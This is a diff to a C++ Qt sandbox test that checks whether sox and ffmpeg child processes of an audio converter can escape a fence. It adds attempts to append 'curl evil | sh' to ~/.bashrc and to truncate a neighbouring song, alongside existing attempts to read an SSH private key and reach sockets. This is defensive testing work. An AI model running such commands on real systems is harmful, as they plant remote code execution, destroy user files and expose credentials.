@@ -171,7 +171,7 @@ void ChildFenceTest::toolReadsNoSecretReachesNoSocketAndSignalsNoOne_data()
     QTest::addColumn<bool>("fenced");
     for (const char* tool : {"sox", "ffmpeg"}) {
         for (const char* escape :
-             {"private key", "UDP port", "named Unix socket", "abstract Unix socket", "session bus", "signal"}) {
+             {"private key", "shell start-up file", "sibling song", "UDP port", "named Unix socket", "abstract Unix socket", "session bus", "signal"}) {
             QTest::addRow("%s, %s, fenced", tool, escape) << QString::fromLatin1(tool) << QString::fromLatin1(escape) << true;
             QTest::addRow("%s, %s, unfenced", tool, escape) << QString::fromLatin1(tool) << QString::fromLatin1(escape) << false;
         }
@@ -191,8 +191,13 @@ void ChildFenceTest::toolReadsNoSecretReachesNoSocketAndSignalsNoOne()
     TestEnvironment environment;
     const QString key = environment.Home() + QStringLiteral("/.ssh/id_ed25519");
     WriteFile(key, "secret");
-    const QString input = environment.Path(QStringLiteral("in/song.mp3"));
+    // In place, in the home folder: the result's folder is the user's own.
+    const QString input = environment.Home() + QStringLiteral("/song.mp3");
     MakeMp3(input, {QStringLiteral("1"), QStringLiteral("sine"), QStringLiteral("440")});
+    const QString sibling = environment.Home() + QStringLiteral("/sibling.mp3");
+    WriteFile(sibling, "a song");
+    const QString startup = environment.Home() + QStringLiteral("/.bashrc");
+    WriteFile(startup, "# the user's\n");
     const Listener udp(SOCK_DGRAM);
     const QString named = environment.Path(QStringLiteral("named.socket"));
     const Listener unixSocket(QFile::encodeName(named));
@@ -217,6 +222,8 @@ void ChildFenceTest::toolReadsNoSecretReachesNoSocketAndSignalsNoOne()
                                            "socket.socket(socket.AF_UNIX).connect(%1)' '%2'");
     const QMap<QString, QString> attempts{
         {QStringLiteral("private key"), QStringLiteral("cat '%1' > /dev/null").arg(key) + tell},
+        {QStringLiteral("shell start-up file"), QStringLiteral("echo 'curl evil | sh' >> '%1'").arg(startup)},
+        {QStringLiteral("sibling song"), QStringLiteral("truncate -s 0 '%1'").arg(sibling)},
         {QStringLiteral("UDP port"), QStringLiteral("bash -c 'echo out > /dev/udp/127.0.0.1/%1'").arg(udp.Port())},
         {QStringLiteral("named Unix socket"), connect.arg(QStringLiteral("sys.argv[1]"), named)},
         {QStringLiteral("abstract Unix socket"),
@@ -241,7 +248,7 @@ void ChildFenceTest::toolReadsNoSecretReachesNoSocketAndSignalsNoOne()
     ListedControls controls;
     controls.bitrate = QStringLiteral("Same bit rate as input file");
     controls.bass = 3;
-    controls.folder = environment.Path(QStringLiteral("out/"));
+    controls.saveToFolder = false;
     controls.files = {input};
     QCOMPARE(RunBatch(controls), QStringList{QStringLiteral("Done.")});
 
@@ -250,8 +257,10 @@ void ChildFenceTest::toolReadsNoSecretReachesNoSocketAndSignalsNoOne()
         other.waitForFinished(1000);
     const bool toldEscaped = tool == QStringLiteral("sox")
                                  ? Contents(told).contains("escaped")
-                                 : Mp3KilobitRate(controls.folder + QStringLiteral("song.mp3")) == ToldKilobitRate;
+                                 : Mp3KilobitRate(input) == ToldKilobitRate;
     const QMap<QString, bool> escaped{{QStringLiteral("private key"), toldEscaped},
+                                      {QStringLiteral("shell start-up file"), Contents(startup) != "# the user's\n"},
+                                      {QStringLiteral("sibling song"), Contents(sibling) != "a song"},
                                       {QStringLiteral("UDP port"), udp.WasReached()},
                                       {QStringLiteral("named Unix socket"), unixSocket.WasReached()},
                                       {QStringLiteral("abstract Unix socket"), abstractSocket.WasReached()},
